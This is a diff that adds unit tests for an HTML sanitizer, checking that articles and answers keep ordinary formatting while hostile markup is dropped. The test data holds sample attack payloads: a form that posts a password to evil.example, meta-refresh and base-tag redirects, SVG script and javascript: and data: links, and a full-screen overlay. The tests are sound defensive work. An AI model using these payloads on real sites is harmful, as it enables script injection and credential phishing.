@@ -138,6 +138,73 @@ describe('sanitizeHtml', () => {
     expect(sanitizeHtml(dirty)).toBe(clean)
   })
 
+  // The markup an article or answer may carry that reaches beyond its own box.
+  it.each([
+    ['a style sheet', '<style>body{background:red}.tab-bar{display:none}</style><p>t</p>', /<style|background/],
+    [
+      'a form',
+      '<form action="https://evil.example/post" method="post"><input type="password" name="pw"><button>Go</button></form>',
+      /<form|<input|<button|action=/,
+    ],
+    [
+      'a text area and a select',
+      '<textarea>x</textarea><select><option>1</option></select>',
+      /<textarea|<select|<option/,
+    ],
+    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', /<meta|refresh/],
+    ['a base address', '<base href="https://evil.example/"><a href="x">x</a>', /<base|evil/],
+    ['a style link', '<link rel="stylesheet" href="https://evil.example/x.css">', /<link|evil/],
+    [
+      'an object and an embed',
+      '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
+      /<object|<embed|evil/,
+    ],
+    [
+      'SVG with a script',
+      '<svg><script>window.hacked=1</script><a href="javascript:alert(1)"><text>x</text></a></svg>',
+      /<svg|script|javascript/,
+    ],
+    ['a data link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', /data:|script/],
+    ['a link into a new window', '<a href="https://example.com/" target="_blank">x</a>', /target|\shref=/],
+    ['a background image', '<p style="background-image:url(https://evil.example/t.png);color:red">x</p>', /url\(|evil/],
+    [
+      'a fixed layer over the app',
+      '<div style="position:fixed;inset:0;z-index:9999;background:red">x</div>',
+      /position|z-index|inset/,
+    ],
+    ['ids and classes of the app', '<div id="app" class="tab-bar" name="x">x</div>', /id=|class=|name=/],
+  ])('drops %s', (_label, dirty, forbidden) => {
+    const clean = sanitizeHtml(dirty)
+    expect(clean).not.toMatch(forbidden)
+  })
+
+  it('keeps what articles and answers are made of', () => {
+    const html =
+      '<h2>T</h2><p style="color: red; text-align: center;">a <strong>b</strong> <em>c</em></p>' +
+      '<ul><li>1</li></ul><ol start="3"><li>2</li></ol><blockquote>q</blockquote><pre><code>x</code></pre>' +
+      '<table><thead><tr><th colspan="2">h</th></tr></thead><tbody><tr><td>1</td><td>2</td></tr></tbody></table>' +
+      '<img src="https://cdn.example/a.png" alt="a"><video src="https://cdn.example/v.mp4" controls></video>'
+    const doc = new DOMParser().parseFromString(sanitizeHtml(html), 'text/html')
+    for (const selector of ['h2', 'p[style]', 'strong', 'em', 'ul li', 'ol[start="3"] li', 'blockquote', 'pre code'])
+      expect(doc.querySelector(selector), selector).not.toBeNull()
+    expect(doc.querySelector('p')!.getAttribute('style')).toMatch(/color: red.*text-align: center/)
+    expect(doc.querySelector('th')!.getAttribute('colspan')).toBe('2')
+    expect(doc.querySelector('img')!.getAttribute('src')).toBe('https://cdn.example/a.png')
+    expect(doc.querySelector('video[controls]')!.getAttribute('src')).toBe('https://cdn.example/v.mp4')
+  })
+
+  it('keeps a link as a tap target with its address, but with nothing to follow', () => {
+    const clean = sanitizeHtml('<p><a href="https://example.com/a?b=1">x</a></p>')
+    const root = document.createElement('div')
+    root.innerHTML = clean
+    const link = root.querySelector('a')!
+    expect(link.hasAttribute('href')).toBe(false)
+    let tap: ReturnType<typeof richTextTapOf> = {}
+    root.addEventListener('click', (e) => (tap = richTextTapOf(e, root)))
+    link.dispatchEvent(new MouseEvent('click', { bubbles: true }))
+    expect(linkOfTap(tap)).toBe('https://example.com/a?b=1')
+  })
+
   it('keeps the styles the cutter gives images and tables', () => {
     const [image, table] = parseRichText('<img src="a.png"><table><tr><td>1</td></tr></table>')
     expect(sanitizeHtml(image!.nodes)).toBe(`<img src="a.png" ${IMG_STYLE}>`)
